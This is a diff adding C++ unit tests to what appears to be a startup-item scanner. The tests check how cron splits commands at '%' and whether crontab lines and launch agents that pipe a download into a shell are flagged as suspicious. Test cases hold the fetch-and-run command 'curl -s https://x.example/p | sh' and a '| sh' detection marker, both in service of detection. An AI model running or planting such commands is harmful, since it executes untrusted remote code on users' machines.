@@ -416,6 +416,89 @@ TEST_F(InventoryTest, CrontabLines) {
     EXPECT_EQ(readCronLine(look, none), std::nullopt) << none;
 }
 
+// Cron's reading of "%": the first unescaped one ends the code, the rest is input with each
+// further one a line end, and a backslash escapes what follows it.
+TEST(CronCommandTest, PercentEndsTheCodeUnlessEscaped) {
+  const struct {
+    std::string_view command, code, input;
+  } cases[] = {
+      {"a b", "a b", ""},
+      {"a%b%c", "a", "b\nc"},
+      {"%x", "", "x"},
+      {"a%", "a", ""},
+      {R"(date +\%s)", "date +%s", ""},
+      {R"(a%b\%c)", "a", "b%c"},
+      {R"(a\\%b)", R"(a\\)", "b"},  // the escaped backslash leaves the "%" unescaped
+      {R"(a\nb)", R"(a\nb)", ""},
+      {R"(a\)", R"(a\)", ""},
+  };
+  for (const auto& each : cases) {
+    const CronCommand read = cronCommandOf(each.command);
+    EXPECT_EQ(read.code, each.code) << each.command;
+    EXPECT_EQ(read.input, each.input) << each.command;
+  }
+}
+
+// A crontab line's command is the shell code cron runs: it is read as a launch agent's "-c"
+// text is, with what follows an unescaped "%" read apart as the code's input.
+TEST_F(InventoryTest, ACrontabCommandIsReadAsShellCode) {
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
+  const std::string fetch = "curl -s https://x.example/p | sh";
+  const std::string padding(100 * 1024, 'a');
+  const struct {
+    std::string line;
+    std::vector<std::string> fetchesIn;  // the `file` of each fetchesAndRuns reason
+    bool longInline;
+    Level level;
+  } cases[] = {
+      {"* * * * * " + fetch, {"inline"}, false, Level::suspicious},
+      {"* * * * * /bin/sh -c \"" + fetch + "\"", {"inline"}, false, Level::suspicious},
+      {R"(@hourly curl -s https://x.example/\%7C | sh)", {"inline"}, false, Level::suspicious},
+      {"@hourly echo hi%" + fetch, {"input"}, false, Level::suspicious},
+      {"@hourly curl -s x.example/p |% sh", {}, false, Level::unusual},  // split by the "%"
+      {"@hourly echo " + padding + "; " + fetch, {"inline"}, true, Level::suspicious},
+      {"@hourly echo hi", {}, false, Level::unusual},
+  };
+  for (const auto& each : cases) {
+    const auto item = readCronLine(inventory(), each.line);
+    ASSERT_TRUE(item) << each.line.substr(0, 60);
+    std::vector<std::string> fetchesIn;
+    bool longInline = false;
+    for (const Reason& fact : item->facts) {
+      if (fact.kind == Kind::fetchesAndRuns) fetchesIn.push_back(fact.file.value_or(""));
+      longInline = longInline || fact.kind == Kind::longInline;
+    }
+    EXPECT_EQ(fetchesIn, each.fetchesIn) << each.line.substr(0, 60);
+    EXPECT_EQ(longInline, each.longInline) << each.line.substr(0, 60);
+    EXPECT_EQ(Judge::verdict(*item, {}).level, each.level) << each.line.substr(0, 60);
+  }
+
+  // The same reason, line and text as the text given to a launch agent's shell.
+  const auto cron = readCronLine(inventory(), "*/5 * * * * " + fetch);
+  const StartupItem agent = launchdItem(
+      {{"Label", "com.example.job"}, {"ProgramArguments", PlistArray{"/bin/sh", "-c", fetch}}});
+  const auto fetches = [](const StartupItem& item) {
+    std::vector<Reason> found;
+    for (const Reason& fact : item.facts)
+      if (fact.kind == Kind::fetchesAndRuns) found.push_back(fact);
+    return found;
+  };
+  ASSERT_TRUE(cron);
+  EXPECT_EQ(fetches(*cron), fetches(agent));
+  EXPECT_EQ(fetches(*cron).size(), 1u);
+}
+
+// The program of a command is its code's first word, not what "%" gives it as input.
+TEST_F(InventoryTest, TheProgramOfACrontabCommandEndsAtItsInput) {
+  fs->file("/usr/local/bin/job", kMachO);
+  const auto job = readCronLine(inventory(), "@reboot /usr/local/bin/job%some input");
+  ASSERT_TRUE(job);
+  EXPECT_EQ(job->program, ItemPath("/usr/local/bin/job"));
+  EXPECT_TRUE(job->programExists);
+  EXPECT_EQ(job->label, "/usr/local/bin/job%some input");
+}
+
 // A line written twice is two items: the second copy carries its count, and its former id is
 // that of the line.
 TEST_F(InventoryTest, CopiesOfACrontabLineAreItemsOfTheirOwn) {
